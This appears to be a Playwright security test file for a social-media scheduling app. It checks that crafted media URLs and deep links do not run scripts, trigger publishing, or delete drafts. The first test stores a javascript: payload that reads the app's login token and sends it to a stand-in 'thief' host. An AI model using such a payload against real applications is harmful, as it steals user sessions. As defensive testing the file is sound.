// What stored data or an address from outside can make the app do: a media
// address that is a script, an address that asks a post screen to publish, and
// one that names a post for the composer.
import { join } from 'node:path';
import type { BrowserContext, Page } from 'playwright-core';

import { openPhonePage, takePolicyViolations } from './support/browser';
import { BASE_URL, ROOT, testHandle } from './support/server';
import { alertDialog, answerAlert, browserForTests, openSheet, signIn, tapSheetRow } from './support/session';

const browser = browserForTests();
const shot = (name: string) => join(ROOT, 'e2e', 'artifacts', `${name}.png`);
const WORKSPACE = 'wsNorthwindSocial';
// Where the crafted script would send what it read; nothing here answers but this test.
const THIEF = 'https://thief.zentavio.test';

type Doc = Record<string, unknown> & { _id: string };
type Logged = { msg: string; name?: string };

const markCalls = async () => (await testHandle<Logged[]>('messages')).filter((entry) => entry.msg === 'method' && entry.name === 'Posts.mobile.mark.and.publish').length;

/** Requests that reach the thief's host, and every tab the app opens. */
async function watch(context: BrowserContext): Promise<{ stolen: string[]; tabs: string[] }> {
  const seen = { stolen: [] as string[], tabs: [] as string[] };
  await context.route(`${THIEF}/**`, async (route) => {
    seen.stolen.push(route.request().url());
    await route.fulfill({ status: 204 });
  });
  context.on('page', (tab) => {
    seen.tabs.push(tab.url());
    tab.on('framenavigated', (frame) => {
      if (frame === tab.mainFrame()) seen.tabs.push(frame.url());
    });
  });
  return seen;
}

async function facebookPost(): Promise<Doc> {
  const [post] = await testHandle<Doc[]>('find', ['Posts', { pageId: 'pageFacebook', classification: 'post', mediaType: 'multiple-images', archived: { $ne: true } }, { limit: 1 }]);
  return post;
}

async function openPostMenu(page: Page): Promise<void> {
  const single = page.getByTestId('single-post');
  await single.waitFor({ timeout: 20000 });
  await openSheet(page, single.getByLabel('Post menu').first(), page.getByTestId('post-menu-post'));
}

test('a post whose media address is a script: "Download media" runs nothing, opens only the web address, and the login token stays unread', async () => {
  const post = await facebookPost();
  // Run in a tab opened from the app, this read the app's login token and took it away.
  const script = `javascript:location.href='${THIEF}/?token='+encodeURIComponent(localStorage.getItem('zentavio.loginToken'))`;
  // One of the post's own pictures stays beside it.
  const picture = (post.images as { url: string }[])[0].url;
  await testHandle('update', [
    'Posts',
    post._id,
    {
      $set: {
        images: [
          { mediaType: 'image', mediaStatus: 'success', type: 'image/jpeg', url: script, width: 100, height: 100 },
          { mediaType: 'image', mediaStatus: 'success', type: 'image/jpeg', url: picture, width: 100, height: 100 },
        ],
      },
    },
  ]);
  const { page } = await openPhonePage(browser());
  const seen = await watch(page.context());
  await signIn(page, 'owner@zentavio.test');
  expect(await page.evaluate(() => localStorage.getItem('zentavio.loginToken'))).toBeTruthy();
  await page.goto(`${BASE_URL}/b/${WORKSPACE}/pageFacebook/${post._id}`);
  await openPostMenu(page);
  const menu = page.getByTestId('post-menu-post');
  await tapSheetRow(page, menu, menu.getByText('Download media', { exact: true }));
  const failedToast = page.getByText('Failed to download').waitFor({ timeout: 10000 });

  // Time for a tab to open and a script in it to run.
  await page.waitForTimeout(2000);
  expect(seen.stolen).toEqual([]);
  // Only the picture's own address opened, in a tab of its own.
  expect(seen.tabs.filter((url) => url !== 'about:blank')).toEqual([picture]);
  await failedToast;
  await page.screenshot({ path: shot('crafted-media-address') });
  // The app is still there and still signed in.
  await page.getByTestId('single-post').waitFor();
  // Drawn as a picture, the script address is refused by the page's policy too; nothing else is.
  expect(takePolicyViolations().filter((line) => !line.startsWith("The page's policy refused img-src javascript "))).toEqual([]);
});

test('an address asking the post screen to publish opens the post only: no hand-off, nothing copied, nothing marked published', async () => {
  const post = await facebookPost();
  await testHandle('update', ['Posts', post._id, { $set: { approved: true, published: false, scheduledSet: false } }]);
  const { page, errors } = await openPhonePage(browser());
  await page.context().grantPermissions(['clipboard-read', 'clipboard-write']);
  await signIn(page, 'publisher@zentavio.test');
  await page.evaluate(() => navigator.clipboard.writeText('what the user copied'));
  const before = await markCalls();

  for (const action of ['openFromNotification=true', 'openFromNotification=true&isCommentActivity=true']) {
    await page.goto(`${BASE_URL}/post?postId=${post._id}&workspaceId=${WORKSPACE}&${action}`);
    await page.getByTestId('single-post').waitFor({ timeout: 20000 });
    // The hand-off would start half a second after the screen settles and ask about the copied caption.
    await page.waitForTimeout(2500);
    expect(await alertDialog(page).count()).toBe(0);
    expect(new URL(page.url()).search).not.toContain('openFromNotification');
  }
  await page.screenshot({ path: shot('crafted-publish-address') });
  expect(await page.evaluate(() => navigator.clipboard.readText())).toBe('what the user copied');
  expect((await markCalls()) - before).toBe(0);
  expect(await testHandle<Doc>('findOne', ['Posts', post._id])).toMatchObject({ published: false });
  // A reload of the post's address still shows the post.
  await page.reload();
  await page.getByTestId('single-post').waitFor({ timeout: 20000 });
  expect(errors.filter((text) => !text.includes('Failed to load resource'))).toEqual([]);
});

// Two written drafts of the editor's, which a repost would clean away.
async function twoDrafts(): Promise<void> {
  await testHandle('remove', ['DraftPosts', { creatorId: 'userEditor' }]);
  // Written as the composer writes them: the text and its editor state.
  const [written] = await testHandle<{ plainText: string; serializedEditorState: unknown }[]>('find', ['Posts', { pageId: 'pageFacebook', classification: 'post', plainText: { $type: 'string', $ne: '' }, serializedEditorState: { $exists: true } }, { limit: 1 }]);
  const stateOf = (text: string) => JSON.parse(JSON.stringify(written.serializedEditorState).split(JSON.stringify(written.plainText).slice(1, -1)).join(text));
  const now = new Date();
  for (const [pageId, type, text] of [
    ['pageFacebook', 'facebook', 'Spring menu draft'],
    ['pageInstagram', 'instagram', 'Latte art draft'],
  ]) {
    await testHandle('insert', [
      'DraftPosts',
      { _id: `e2e-kept-${pageId}`, workspaceId: WORKSPACE, pageId, type, classification: 'post', creatorId: 'userEditor', createdFrom: 'ios-mobile', groupId: 'e2e-kept', groupSync: false, plainText: text, serializedEditorState: stateOf(text), createdAt: now, modifiedAt: now },
    ]);
  }
}

const cleanCalls = async () => (await testHandle<Logged[]>('messages')).filter((entry) => entry.msg === 'method' && entry.name === 'DraftPosts.cleanDrafts').length;

test.each([
  ['composer', 'signed in'],
  ['google-composer-settings', 'signed in'],
  ['composer', 'signed out, then signing in on that page'],
  ['google-composer-settings', 'signed out, then signing in on that page'],
])('an address to the %s naming a post (%s) opens the composer and keeps both drafts', async (path, how) => {
  await twoDrafts();
  const before = await cleanCalls();
  const { page, errors } = await openPhonePage(browser());
  const address = `${BASE_URL}/${path}?workspaceId=${WORKSPACE}&type=draft&pageId=pageFacebook&post=x`;
  if (how === 'signed in') {
    await signIn(page, 'editor@zentavio.test');
    await page.goto(address);
  } else {
    await page.goto(address);
    await page.getByTestId('Login.email').fill('editor@zentavio.test');
    await page.getByTestId('Login.password').fill('Zentavio-demo-1');
    await page.getByTestId('Login.button').click();
  }
  // The composer asks about the written drafts, as it does for any opening: nothing was cleaned.
  await alertDialog(page, 'Do you want to continue editing your draft posts?').waitFor({ timeout: 30000 });
  await page.waitForTimeout(2000);
  await answerAlert(page, 'Continue editing', 'Do you want to continue editing your draft posts?');
  await page.getByTestId('composer-text').getByText('Spring menu draft').or(page.getByText('Spring menu draft')).first().waitFor({ timeout: 10000 });
  await page.screenshot({ path: shot(`crafted-composer-address-${path}-${how.split(',')[0].replace(' ', '-')}`) });
  expect(new URL(page.url()).search).not.toContain('post=');
  expect((await cleanCalls()) - before).toBe(0);
  const kept = await testHandle<{ pageId: string; plainText?: string }[]>('find', ['DraftPosts', { creatorId: 'userEditor', workspaceId: WORKSPACE }]);
  expect(kept.map((draft) => [draft.pageId, draft.plainText]).sort()).toEqual([
    ['pageFacebook', 'Spring menu draft'],
    ['pageInstagram', 'Latte art draft'],
  ]);
  expect(errors.filter((text) => !text.includes('Failed to load resource'))).toEqual([]);
}, 90000);
